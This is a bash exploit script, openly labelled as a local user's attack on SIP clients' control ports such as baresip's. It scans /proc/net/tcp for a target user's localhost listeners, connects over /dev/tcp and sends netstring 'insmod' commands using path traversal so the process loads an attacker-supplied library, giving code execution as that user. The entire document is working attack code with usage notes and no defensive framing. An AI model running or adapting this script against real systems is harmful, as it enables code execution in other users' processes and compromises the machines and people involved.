#!/usr/bin/env bash
# A local user's attack on the SIP stacks' control ports, run as that user:
# it finds the ports USER listens on at 127.0.0.1 in /proc/net/tcp, which
# everyone may read, and tells each to load a library of its own
# (baresip's module folder is four levels down, /usr/lib/baresip/modules,
# so "insmod ../../../..PATH" loads PATH.so). It prints a line for each
# port: "port P refused", "port P dropped" (the connect got no answer), or
# for each PATH "port P insmod PATH: " and what came back; a port that
# sends nothing back within a second is no control port, and its other
# PATHs are not tried.
# Usage: control_attack.sh USER PATH...
set -u
# One connect, one command, and the netstring that answers it, if any; a
# connect that is dropped would wait for minutes, hence the timeout.
try='
  exec 5<>"/dev/tcp/127.0.0.1/$0" || exit 3
  printf "%d:%s," "${#1}" "$1" >&5 2>/dev/null
  IFS= read -r -t 1 -d : length <&5 && [[ $length =~ ^[0-9]+$ ]] && IFS= read -r -t 1 -N "$length" answer <&5
  printf "%s" "${answer:-}"
  exit 0'
uid=$(id -u "$1")
shift
for hex in $(awk -v uid="$uid" '$4 == "0A" && $8 == uid && $2 ~ /^0100007F:/ { print substr($2, 10) }' /proc/net/tcp); do
  port=$((16#$hex))
  # A connect for each library: vevo-sip takes its link back from a newcomer.
  for library in "$@"; do
    command='{"command":"insmod","params":"../../../..'"$library"'","token":"1"}'
    answer=$(timeout 3 bash -c "$try" "$port" "$command" 2>/dev/null)
    case $? in
      0) echo "port $port insmod $library: ${answer:-no answer}" ;;
      124) echo "port $port dropped" ;;
      *) echo "port $port refused" ;;
    esac
    [[ -n $answer ]] || break
  done
done
